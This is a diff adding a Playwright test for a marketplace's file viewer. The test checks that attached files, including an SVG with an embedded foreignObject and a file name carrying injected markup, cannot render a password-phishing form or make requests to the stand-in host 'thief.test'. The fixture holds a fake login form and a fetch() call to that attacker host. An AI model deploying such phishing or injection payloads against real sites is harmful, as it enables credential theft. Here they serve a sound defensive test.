@@ -271,6 +271,45 @@ test('each kind of file opens in its viewer', async ({ page, market }) => {
     .toMatchObject([{ url: `${market.url}/files/documents/Floor%20plan.pdf` }]);
 });
 
+test('a file can’t pose as a page that asks for a password, whatever it is called and holds', async ({
+  page,
+  market,
+}) => {
+  const trap =
+    '<form action="https://thief.test"><input name="password"/><button>Log in</button></form>' +
+    '<script>fetch("https://thief.test")</script>';
+  const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="200" height="100"><circle r="50"/>
+    <foreignObject width="200" height="100"><p xmlns="http://www.w3.org/1999/xhtml">${trap}</p></foreignObject></svg>`;
+  const links = ['plan.svg', 'page.SVG', 'notes.txt', 'song.ogg', '"><form>.svg'].map(
+    (name) => `https://files.test/${name}`,
+  );
+  await page.route('https://files.test/**', (route) =>
+    route.request().url().endsWith('plan.svg')
+      ? route.fulfill({ contentType: 'image/svg+xml', body: svg })
+      : route.fulfill({
+          contentType: 'text/html',
+          body: trap,
+          headers: { 'Access-Control-Allow-Origin': '*' },
+        }),
+  );
+  const stolen: string[] = [];
+  page.on('request', (request) => request.url().includes('thief.test') && stolen.push(request.url()));
+  const [message] = (await market.rows('messages')).filter(({ order_id }) => order_id === LUCIA);
+  await market.patchRow('messages', message.id, { chat_img: links.join(',') });
+  await enter(page);
+  await openOrder(page, market);
+  for (const link of links) {
+    await page.getByRole('button', { name: link.slice('https://files.test/'.length), exact: true }).click();
+    const shown = page.frameLocator('iframe').locator('img, video, pre');
+    await expect(shown).toHaveCount(1);
+    await page.waitForTimeout(300);
+    await expect(page.frameLocator('iframe').locator('form, script')).toHaveCount(0);
+    if (link.endsWith('txt')) await expect(shown).toContainText('<button>Log in</button>');
+    await page.getByRole('button', { name: 'Back' }).last().click();
+  }
+  expect(stolen).toEqual([]);
+});
+
 test('the files of an order are there although its record could not be loaded', async ({ page, market }) => {
   await enter(page);
   await market.fault({ operation: 'getOrderDetails', times: 9, status: 503 });
